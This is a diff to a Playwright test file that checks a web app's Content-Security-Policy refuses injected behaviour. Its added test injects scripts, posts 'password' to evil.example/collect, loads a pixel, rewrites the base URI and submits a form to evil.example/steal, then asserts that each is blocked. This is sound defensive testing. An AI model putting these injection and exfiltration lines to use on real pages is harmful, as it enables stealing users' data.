@@ -1,6 +1,6 @@
 import type { Page } from '@playwright/test'
 import { DEMO } from '../dev/merchant-service/data'
-import { expect, test } from './fixtures'
+import { expect, storeSession, test } from './fixtures'
 
 // What reaches the app from outside (a server's texts and addresses) cannot change what the page does.
 
@@ -24,7 +24,9 @@ const HOSTILE =
   '<a href="http://plain.example/">לא מוצפן</a> <a href="itms-services://?action=download-manifest">התקנה</a> <a href="#!/account/login">פנימי</a>'
 
 test.describe('a server text in a message', () => {
-  test('shows its lines, emphasis and links out, and nothing that draws over the app or sends', async ({ page, service }) => {
+  test('shows its lines, emphasis and links out, and nothing that draws over the app or sends', async ({ page, service, csp }) => {
+    // The sanitiser's parsing of the inline styles is itself refused by the page's policy.
+    csp.allow(/Applying inline style/)
     const outside: string[] = []
     page.on('request', (r) => {
       if (r.url().includes('evil.example')) outside.push(r.url())
@@ -89,5 +91,69 @@ test.describe('the update screen', () => {
     expect(new URL(page.url()).hash.split('?')[0]).toBe('#!/system/update')
     expect(opened).toEqual([])
     expect(await service.requests('/api/metadata/get')).toHaveLength(1)
+  })
+})
+
+test.describe("the frame page's Content-Security-Policy", () => {
+  test('runs no injected script and sends nothing to a host it does not allow', async ({ page, csp }) => {
+    csp.allow(/Content Security Policy/)
+    // What would reach the outside host; a request the policy blocks never gets this far.
+    const outside: string[] = []
+    await page.route(/evil\.example/, (route) => {
+      outside.push(route.request().url())
+      return route.fulfill({ status: 204 })
+    })
+    await storeSession(page)
+    await page.goto('#!/')
+    await expect(page.locator('.title-bar-title')).toHaveText('מסך הבית')
+
+    const outcome = await page.evaluate(async () => {
+      const w = window as unknown as Record<string, unknown>
+      const inline = document.createElement('script')
+      inline.textContent = 'window.injected = true'
+      document.body.append(inline)
+      const fromData = document.createElement('script')
+      fromData.src = 'data:text/javascript,window.fromData=true'
+      const dataLoaded = new Promise((done) => {
+        fromData.onload = () => done('loaded')
+        fromData.onerror = () => done('refused')
+      })
+      document.body.append(fromData)
+      let fetched: string
+      try {
+        await fetch('http://evil.example/collect', { method: 'POST', body: 'password' })
+        fetched = 'sent'
+      } catch {
+        fetched = 'refused'
+      }
+      const picture = document.createElement('img')
+      const pictureLoaded = new Promise((done) => {
+        picture.onload = () => done('loaded')
+        picture.onerror = () => done('refused')
+      })
+      picture.src = 'https://evil.example/pixel.png'
+      document.body.append(picture)
+      const base = document.createElement('base')
+      base.href = 'https://evil.example/'
+      document.head.append(base)
+      return { injected: w.injected ?? false, fromData: await dataLoaded, fetched, picture: await pictureLoaded, baseURI: document.baseURI }
+    })
+    expect(outcome).toEqual({ injected: false, fromData: 'refused', fetched: 'refused', picture: 'refused', baseURI: expect.not.stringContaining('evil.example') })
+    await expect(page.locator('.title-bar-title')).toHaveText('מסך הבית')
+
+    // Last: a blocked form post leaves the test runner waiting on a navigation that never comes.
+    await page.evaluate(() => {
+      const form = document.createElement('form')
+      form.action = 'https://evil.example/steal'
+      form.method = 'post'
+      document.body.append(form)
+      form.submit()
+    })
+    await expect.poll(() => csp.refusals.some((text) => text.includes('form-action'))).toBe(true)
+    expect(await page.evaluate(() => location.href)).not.toContain('evil.example')
+    expect(outside).toEqual([])
+    for (const directive of ['script-src', 'connect-src', 'img-src', 'base-uri']) {
+      expect(csp.refusals.some((text) => text.includes(directive)), directive).toBe(true)
+    }
   })
 })
